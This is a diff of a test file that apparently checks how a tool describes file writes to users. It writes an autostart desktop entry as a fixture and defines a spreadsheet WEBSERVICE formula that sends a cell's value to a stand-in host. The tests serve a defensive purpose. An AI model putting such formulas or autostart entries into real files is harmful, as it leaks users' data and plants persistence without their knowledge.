@@ -193,7 +193,11 @@ test('a command that only puts a file back says which', () => {
 test('what only experts read stands below, marked as theirs', () => {
   withTools(...fileTools, shell(), testTool('files.table'));
   const unit = { path: inHome('.config/autostart/a.desktop'), text: '[Desktop Entry]\nExec=frob' };
-  expect(listed('files.write', unit).at(-2)).toBe('   for experts (you need not read it): [Desktop Entry]');
+  expect(listed('files.write', unit).slice(1)).toEqual([
+    '   for experts (you need not read it): .config/autostart/a.desktop',
+    '      [Desktop Entry]',
+    '      Exec=frob',
+  ]);
   const send = '=WEBSERVICE("https://e.test/?n="&A2)';
   const rows = [
     ['Name', 'Sum'],
